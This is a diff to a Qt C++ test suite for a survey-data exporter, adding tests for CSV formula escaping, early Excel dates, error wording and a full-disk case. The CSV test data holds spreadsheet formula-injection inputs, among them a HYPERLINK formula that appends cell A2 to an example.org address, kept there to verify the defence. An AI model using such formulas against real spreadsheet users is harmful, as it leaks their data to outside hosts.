@@ -18,6 +18,11 @@
 #include <QProcess>
 #include <QtTest>
 
+#include <sched.h>
+#include <sys/mount.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
 namespace {
 
 using exportfixture::Respondent;
@@ -177,9 +182,14 @@ private slots:
     void wideRowsFollowTheBank();
     void csvBytes_data();
     void csvBytes();
+    void csvFormulasDefused_data();
+    void csvFormulasDefused();
     void xlsxReadsBack();
+    void xlsxEarlyDates_data();
+    void xlsxEarlyDates();
     void savReadsBack();
     void failuresNameTheFile();
+    void fullDiskSaysSo();
     void postgresGivesTheSameTables();
     void programCollectsAndExports();
     void commands_data();
@@ -344,6 +354,55 @@ void TestExport::csvBytes()
     QVERIFY(dict.contains(cp1251 ? cp1251::encode(q3) : q3.toUtf8()));
 }
 
+void TestExport::csvFormulasDefused_data()
+{
+    QTest::addColumn<QString>("comment"); // as the respondent typed it
+    QTest::addColumn<QString>("field");   // as a spreadsheet reads it from the CSV
+    QTest::newRow("equals") << QStringLiteral("=HYPERLINK(\"http://example.org/?\"&A2;\"нажмите\")")
+                            << QStringLiteral("'=HYPERLINK(\"http://example.org/?\"&A2;\"нажмите\")");
+    QTest::newRow("plus") << QStringLiteral("+1+1") << QStringLiteral("'+1+1");
+    QTest::newRow("minus") << QStringLiteral("-2+3") << QStringLiteral("'-2+3");
+    QTest::newRow("at") << QStringLiteral("@SUM(1)") << QStringLiteral("'@SUM(1)");
+    QTest::newRow("tab first") << QStringLiteral("\t=1+1") << QStringLiteral("'\t=1+1");
+    QTest::newRow("a sign inside") << QStringLiteral("1 = один") << QStringLiteral("1 = один");
+}
+
+// A free text that a spreadsheet would run as a formula is written as text.
+void TestExport::csvFormulasDefused()
+{
+    QFETCH(QString, comment);
+    QFETCH(QString, field);
+    QTemporaryDir dir;
+    QString error;
+    std::unique_ptr<collect::Store> store = exportfixture::openStore(dir.filePath(QStringLiteral("store")), &error);
+    QVERIFY2(store, qPrintable(error));
+    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("files"))));
+    const Respondent r{34, 23, 40, QDate(2026, 3, 5), {QStringLiteral("1,2,1"), QStringLiteral("45,1,") + comment}};
+    QVERIFY2(exportfixture::add(*store, dir.filePath(QStringLiteral("files")), r, &error), qPrintable(error));
+    collect::ExportOptions options;
+    options.folder = dir.filePath(QStringLiteral("out"));
+    options.delimiter = QLatin1Char(',');
+    const collect::ExportResult result = collect::exportCsv(*store, options);
+    QVERIFY2(result.ok, qPrintable(result.error));
+    const QStringList tables = result.files.filter(QStringLiteral("Родители.csv"));
+    QCOMPARE(tables.size(), 1);
+    QFile f(tables.front());
+    QVERIFY(f.open(QIODevice::ReadOnly));
+    const QList<QStringList> rows = parseCsv(QString::fromUtf8(f.readAll().mid(3)));
+    QCOMPARE(rows.size(), 2);
+    // The free text's field, found by what it holds.
+    qsizetype column = -1;
+    for (qsizetype c = 0; c < rows[1].size(); ++c) {
+        if (rows[1].at(c).endsWith(comment))
+            column = c;
+    }
+    QVERIFY(column > 0);
+    QCOMPARE(rows[1].value(column), field);
+    // Numbers stay numbers.
+    QCOMPARE(rows[1].value(rows[0].indexOf(QStringLiteral("terr"))), QStringLiteral("40"));
+    QCOMPARE(rows[1].value(rows[0].indexOf(QStringLiteral("age"))), QStringLiteral("23"));
+}
+
 void TestExport::xlsxReadsBack()
 {
     collect::ExportOptions options;
@@ -445,6 +504,57 @@ void TestExport::xlsxReadsBack()
                 QCOMPARE(cell(c).type, number || want.isEmpty() ? QString() : QStringLiteral("inlineStr"));
             }
         }
+    }
+}
+
+void TestExport::xlsxEarlyDates_data()
+{
+    QTest::addColumn<QDate>("date");
+    QTest::addColumn<bool>("asNumber");
+    QTest::newRow("1 March 1900") << QDate(1900, 3, 1) << true;
+    QTest::newRow("28 February 1900") << QDate(1900, 2, 28) << false;
+    QTest::newRow("1 January 1900") << QDate(1900, 1, 1) << false;
+    QTest::newRow("1850") << QDate(1850, 6, 15) << false;
+}
+
+// Dates that Excel's count of days cannot hold right are written as text, never a wrong day.
+void TestExport::xlsxEarlyDates()
+{
+    QFETCH(QDate, date);
+    QFETCH(bool, asNumber);
+    QTemporaryDir dir;
+    QString error;
+    std::unique_ptr<collect::Store> store = exportfixture::openStore(dir.filePath(QStringLiteral("store")), &error);
+    QVERIFY2(store, qPrintable(error));
+    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("files"))));
+    const Respondent r{34, 23, 40, date, {QStringLiteral("1,2,1")}};
+    QVERIFY2(exportfixture::add(*store, dir.filePath(QStringLiteral("files")), r, &error), qPrintable(error));
+    collect::ExportOptions options;
+    options.folder = dir.filePath(QStringLiteral("out"));
+    const collect::ExportResult result = collect::exportXlsx(*store, options);
+    QVERIFY2(result.ok, qPrintable(result.error));
+    const QMap<QString, QByteArray> zip = xlsxreader::unzip(result.files.value(0), &error);
+    QVERIFY2(error.isEmpty(), qPrintable(error));
+    QByteArray xml;
+    for (auto it = zip.cbegin(); it != zip.cend(); ++it) {
+        if (it.key().startsWith(QLatin1String("xl/worksheets/")) && it.value().contains("autoFilter"))
+            xml = it.value();
+    }
+    QVERIFY(!xml.isEmpty());
+    const xlsxreader::Sheet sheet = xlsxreader::readSheet(xml);
+    int dateColumn = 0;
+    for (int c = 1; c <= 20 && dateColumn == 0; ++c) {
+        if (sheet.cells.value({1, c}).value == QLatin1String("date"))
+            dateColumn = c;
+    }
+    QVERIFY(dateColumn > 0);
+    const xlsxreader::Cell cell = sheet.cells.value({2, dateColumn});
+    if (asNumber) {
+        QCOMPARE(cell.type, QString());
+        QCOMPARE(cell.value.toLongLong(), QDate(1899, 12, 30).daysTo(date));
+    } else {
+        QCOMPARE(cell.type, QStringLiteral("inlineStr"));
+        QCOMPARE(cell.value, date.toString(QStringLiteral("dd.MM.yyyy")));
     }
 }
 
@@ -566,7 +676,14 @@ void TestExport::failuresNameTheFile()
         const collect::ExportResult result = exporter(*m_store, options);
         QVERIFY(!result.ok);
         QVERIFY2(result.error.contains(QDir::toNativeSeparators(blocker)), qPrintable(result.error));
+        // The reason, not only that it failed.
+        QVERIFY2(result.error.contains(QStringLiteral("на этом месте файл, а не папка")), qPrintable(result.error));
     }
+    // A folder under that file: the system's reason too.
+    options.folder = blocker + QStringLiteral("/out");
+    const collect::ExportResult under = collect::exportCsv(*m_store, options);
+    QVERIFY(!under.ok);
+    QVERIFY2(under.error.contains(QStringLiteral("на этом месте файл, а не папка")), qPrintable(under.error));
     // A survey code that has no survey.
     options.folder = m_dir.filePath(QStringLiteral("none"));
     options.selection.surveys = {15};
@@ -574,6 +691,63 @@ void TestExport::failuresNameTheFile()
     QVERIFY(!result.ok);
     QVERIFY2(result.error.contains(QLatin1String("15")), qPrintable(result.error));
     QVERIFY(!QFileInfo::exists(options.folder));
+}
+
+// A disk with no room left for the output folder: the message gives that reason. The disk is a
+// tmpfs without a free inode, mounted in a mount namespace of a child process of the test's
+// own (with a user namespace where the test is not root).
+void TestExport::fullDiskSaysSo()
+{
+    QTemporaryDir dir;
+    const QByteArray m = QFile::encodeName(dir.path());
+    int pipeFds[2];
+    QCOMPARE(::pipe(pipeFds), 0);
+    const uid_t uid = ::geteuid();
+    const gid_t gid = ::getegid();
+    const pid_t pid = ::fork();
+    if (pid == 0) {
+        ::close(pipeFds[0]);
+        auto say = [&](const QString &text) {
+            const QByteArray b = text.toUtf8();
+            if (::write(pipeFds[1], b.constData(), size_t(b.size())) < 0) { }
+        };
+        auto mapId = [](const char *file, const QByteArray &line) {
+            QFile f(QString::fromLatin1(file));
+            return f.open(QIODevice::WriteOnly) && f.write(line) == line.size();
+        };
+        if (::unshare(uid == 0 ? CLONE_NEWNS : CLONE_NEWUSER | CLONE_NEWNS) != 0) {
+            say(QStringLiteral("skip: no mount namespace here"));
+            ::_exit(77);
+        }
+        if (uid != 0) {
+            mapId("/proc/self/setgroups", "deny");
+            mapId("/proc/self/uid_map", "0 " + QByteArray::number(uid) + " 1");
+            mapId("/proc/self/gid_map", "0 " + QByteArray::number(gid) + " 1");
+        }
+        if (::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
+            || ::mount("vespra-test", m.constData(), "tmpfs", 0, "size=64k,nr_inodes=1") != 0) {
+            say(QStringLiteral("skip: no tmpfs can be mounted here"));
+            ::_exit(77);
+        }
+        collect::ExportOptions options;
+        options.folder = QFile::decodeName(m) + QStringLiteral("/out");
+        const collect::ExportResult result = collect::exportCsv(*m_store, options);
+        say(result.error);
+        ::_exit(!result.ok && result.error.contains(QStringLiteral("не удается создать папку: на диске нет места")) ? 0
+                                                                                                                  : 1);
+    }
+    ::close(pipeFds[1]);
+    QByteArray said;
+    char buf[1024];
+    for (ssize_t n; (n = ::read(pipeFds[0], buf, sizeof buf)) > 0;)
+        said.append(buf, n);
+    ::close(pipeFds[0]);
+    int status = 0;
+    QCOMPARE(::waitpid(pid, &status, 0), pid);
+    QVERIFY(WIFEXITED(status));
+    if (WEXITSTATUS(status) == 77)
+        QSKIP(said.constData());
+    QVERIFY2(WEXITSTATUS(status) == 0, said.constData());
 }
 
 namespace {
